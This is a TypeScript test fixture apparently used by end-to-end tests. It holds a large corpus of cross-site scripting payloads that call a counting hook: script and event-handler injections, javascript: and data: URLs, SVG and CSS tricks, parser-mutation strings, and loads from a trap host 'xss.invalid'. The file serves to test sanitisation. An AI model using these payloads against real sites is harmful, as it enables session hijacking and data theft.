/**
 * The payload corpus for server-supplied texts. Every payload calls `__xss(<its number>)` when it
 * runs (the end-to-end tests install that hook and count its calls), some try `alert` or a
 * navigation instead. In a template `XSS()` stands for the call, `NUM` for the bare number,
 * `B64` for the call in base64 and `B64HTML` for a script element with it in base64.
 *
 * Payloads that would reach out load from `xss.invalid`, a host no test lets through: a request
 * to it means markup or a style rule from the server got loaded.
 */

export const TRAP_HOST = 'xss.invalid';

const TEMPLATES: readonly string[] = [
  // Script elements.
  '<script>XSS()</script>',
  '<SCRIPT>XSS()</SCRIPT>',
  '<script src="data:text/javascript,XSS()"></script>',
  '<script src="javascript:XSS()"></script>',
  '<script>/*</script><script>*/XSS()</script>',
  '<scr<script>ipt>XSS()</scr</script>ipt>',
  '"><script>XSS()</script>',
  "'><script>XSS()</script>",
  '</title><script>XSS()</script>',
  '</textarea><script>XSS()</script>',
  '</style><script>XSS()</script>',
  '<script type="module">XSS()</script>',
  '<script>eval(atob("B64"))</script>',
  // Event handlers.
  '<img src=x onerror=XSS()>',
  '<img src="x" onerror="XSS()">',
  '<IMG SRC=x ONERROR=XSS()>',
  '<img src=x:alert(NUM) onerror=eval(src.replace("x:alert(NUM)","XSS()"))>',
  '<img/src=x/onerror=XSS()>',
  '<img src=x onerror\t=XSS()>',
  '<img src=x onerror\n=XSS()>',
  '<image src=x onerror=XSS()>',
  '<body onload=XSS()>',
  '<svg onload=XSS()>',
  '<svg/onload=XSS()>',
  '<details open ontoggle=XSS()>',
  '<input autofocus onfocus=XSS()>',
  '<select autofocus onfocus=XSS()></select>',
  '<textarea autofocus onfocus=XSS()></textarea>',
  '<video><source onerror=XSS()></video>',
  '<audio src=x onerror=XSS()>',
  '<video src=x onerror=XSS()>',
  '<marquee onstart=XSS()>x</marquee>',
  '<div onmouseover=XSS()>hover</div>',
  '<a onclick=XSS()>tap</a>',
  '<a href="#" onclick="XSS()">tap</a>',
  '<button onclick=XSS()>tap</button>',
  '<div tabindex=1 onfocus=XSS() autofocus>focus</div>',
  '<iframe onload=XSS()></iframe>',
  '<object onerror=XSS() data=x></object>',
  '<style onload=XSS()></style>',
  '<link rel=stylesheet href=x onerror=XSS()>',
  '<body onpageshow=XSS()>',
  '<div onpointerdown=XSS()>press</div>',
  '<x contenteditable onblur=XSS()>lose focus</x>',
  '<img src=x onerror="window[\'__xss\'](NUM)">',
  '<img src=x onerror="top.__xss(NUM)">',
  '<img src=x onerror=alert(NUM)>',
  '<img src=x onerror=&#95;&#95;xss(NUM)>',
  // javascript: and other script URLs.
  '<a href="javascript:XSS()">link</a>',
  '<a href="JaVaScRiPt:XSS()">link</a>',
  '<a href=" javascript:XSS()">link</a>',
  '<a href="java\tscript:XSS()">link</a>',
  '<a href="java&#x09;script:XSS()">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;XSS()">link</a>',
  '<a href="javascript&colon;XSS()">link</a>',
  '<a href="jav&#x0A;ascript:XSS()">link</a>',
  '<a href="vbscript:XSS()">link</a>',
  '<a href="javascript:void(0)" onclick="XSS()">link</a>',
  '<a href="javascript://%0aXSS()">link</a>',
  '<a href="  JAVASCRIPT:XSS()">link</a>',
  '<iframe src="javascript:parent.__xss(NUM)"></iframe>',
  '<form action="javascript:XSS()"><button>send</button></form>',
  '<form><button formaction="javascript:XSS()">send</button></form>',
  '<form><input type=submit formaction=javascript:XSS() value=send></form>',
  '<isindex action=javascript:XSS() type=image>',
  '<math><a xlink:href="javascript:XSS()">math link</a></math>',
  '<embed src="javascript:XSS()">',
  '<area href="javascript:XSS()">',
  '<base href="javascript:XSS()//">',
  '<meta http-equiv="refresh" content="0;url=javascript:XSS()">',
  // Ways to take the app's own window elsewhere without a script.
  '<map name="mNUM"><area shape="rect" coords="0,0,4000,4000" href="https://' + TRAP_HOST + '/area-NUM"></map><img usemap="#mNUM" src="/img/logo.svg" width="50" height="50">',
  '<form action="https://' + TRAP_HOST + '/form-NUM"><input name="password" value="secret"><button>send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://' + TRAP_HOST + '/refresh-NUM">',
  '<a href="https://' + TRAP_HOST + '/link-NUM" target="_self">same window</a>',
  // data: URLs.
  '<a href="data:text/html,<script>parent.__xss(NUM)</script>">data link</a>',
  '<a href="data:text/html;base64,B64HTML">data link</a>',
  '<iframe src="data:text/html,<script>parent.__xss(NUM)</script>"></iframe>',
  '<object data="data:text/html,<script>parent.__xss(NUM)</script>"></object>',
  '<embed src="data:image/svg+xml,<svg onload=parent.__xss(NUM)>">',
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22top.__xss(NUM)%22/>">',
  '<iframe srcdoc="<script>parent.__xss(NUM)</script>"></iframe>',
  '<a href="DATA:text/html,<script>opener.__xss(NUM)</script>">data link</a>',
  // SVG.
  '<svg><script>XSS()</script></svg>',
  '<svg><script href="data:,XSS()"/></svg>',
  '<svg><animate onbegin=XSS() attributeName=x dur=1s>',
  '<svg><set attributeName=onload to=XSS() /></svg>',
  '<svg><a xlink:href="javascript:XSS()"><text x=20 y=20>svg link</text></a></svg>',
  '<svg><a href="javascript:XSS()"><text x=20 y=20>svg link</text></a></svg>',
  '<svg><foreignObject><img src=x onerror=XSS()></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22><image href=%221%22 onerror=%22top.__xss(NUM)%22/></svg>#x"/></svg>',
  '<svg><style><img src=x onerror=XSS()></style></svg>',
  '<svg><animate attributeName=href values=javascript:XSS() /><a><text y=20>svg</text></a></svg>',
  '<svg><image href=x onerror=XSS() /></svg>',
  '<svg><discard onbegin=XSS() />',
  // CSS.
  '<style>@import "https://' + TRAP_HOST + '/NUM.css";</style>',
  '<style>body{background:url("https://' + TRAP_HOST + '/NUM.png")}</style>',
  '<style>*{display:none}</style>',
  '<link rel=stylesheet href="https://' + TRAP_HOST + '/NUM.css">',
  '<div style="background:url(javascript:XSS())">styled</div>',
  '<div style="width:expression(XSS())">styled</div>',
  '<div style="background-image:url(&quot;https://' + TRAP_HOST + '/NUM.png&quot;)">styled</div>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  '<p style="behavior:url(#default#time2)" onbegin=XSS()>styled</p>',
  // Broken markup and parser tricks.
  '<img src=x onerror=XSS()//',
  '<img src=x onerror=XSS() <b>',
  '<<script>XSS()//<</script>',
  '<!--<img src="--><img src=x onerror=XSS()//">',
  '<noscript><p title="</noscript><img src=x onerror=XSS()>">',
  '<svg></p><style><a id="</style><img src=1 onerror=XSS()>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=XSS()>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=XSS()>',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=XSS() src=1>">',
  '<template><img src=x onerror=XSS()></template>',
  '<title><img src=x onerror=XSS()></title>',
  '<xmp><img src=x onerror=XSS()></xmp>',
  '<plaintext><img src=x onerror=XSS()>',
  '<!DOCTYPE html><html><body><img src=x onerror=XSS()>',
  '<?xml version="1.0"?><img src=x onerror=XSS()>',
  '<![CDATA[<img src=x onerror=XSS()>]]>',
  '<img src="x` `<script>XSS()</script>"` `>',
  '<a href="https://example.org/" id="app">id clash</a><div id="main-content">id clash</div>',
  '<input name="attributes"><input name="attributes">',
  '<img name="getElementById" src=x onerror=XSS()>',
  // Text tricks for places that fill placeholders or build markup from text.
  '{{constructor.constructor("XSS()")()}}',
  '{{appConfig.constructor.constructor("XSS()")()}}',
  '${XSS()}',
  '#{XSS()}',
  '\u202e<img src=x onerror=XSS()>',
  '\u0000<script>XSS()</script>',
  '%3Cscript%3EXSS()%3C/script%3E',
  '&lt;script&gt;XSS()&lt;/script&gt;',
  '<img src=x onerror=XSS()>'.repeat(3),
];

export interface Payload {
  /** 1-based; the number the payload passes to the hook. */
  n: number;
  text: string;
}

export const PAYLOADS: readonly Payload[] = TEMPLATES.map((template, index) => {
  const n = index + 1;
  const call = `__xss(${n})`;
  const text = template
    .replace(/B64HTML/g, Buffer.from(`<script>opener.${call}</script>`).toString('base64'))
    .replace(/B64/g, Buffer.from(call).toString('base64'))
    .replace(/XSS\(\)/g, call)
    .replace(/NUM/g, String(n));
  return { n, text };
});

/**
 * URLs for the places that take one (pictures, hand-offs, links): script, data and other
 * schemes, and http(s) URLs that try to break out of the attribute they are put in.
 */
export const URL_PAYLOADS: readonly string[] = [
  'javascript:__xss(1001)',
  'JAVASCRIPT:__xss(1002)',
  ' javascript:__xss(1003)',
  'java\tscript:__xss(1004)',
  'javascript://example.org/%0a__xss(1005)',
  'data:text/html,<script>opener.__xss(1006)</script>',
  'data:text/html;base64,' + Buffer.from('<script>opener.__xss(1007)</script>').toString('base64'),
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="top.__xss(1008)"/>',
  'vbscript:__xss(1009)',
  'file:///etc/passwd',
  'intent://example.org#Intent;scheme=javascript;end',
  'tamarel://poll/stolen',
  'blob:https://example.org/1',
  'about:blank',
  '//' + TRAP_HOST + '/protocol-relative',
  'https://example.org/" onerror="__xss(1010)',
  "https://example.org/' onerror='__xss(1011)",
  'https://example.org/"><img src=x onerror=__xss(1012)>',
  'https://example.org/?q=<script>__xss(1013)</script>',
  'http://example.org/{respondentID}"><script>__xss(1014)</script>',
  'https:javascript:__xss(1015)',
  'http://',
  'https://',
];

/** The payload texts joined into chunks of at most `size` characters (titles have a limit). */
export function chunks(size: number, payloads: readonly Payload[] = PAYLOADS): string[] {
  const out: string[] = [];
  let current = '';
  for (const { text } of payloads) {
    if (current && current.length + text.length + 1 > size) {
      out.push(current);
      current = '';
    }
    current += (current ? ' ' : '') + text;
  }
  if (current) out.push(current);
  return out;
}

/** Every payload in one text. */
export const ALL_PAYLOADS = PAYLOADS.map((p) => p.text).join('\n');
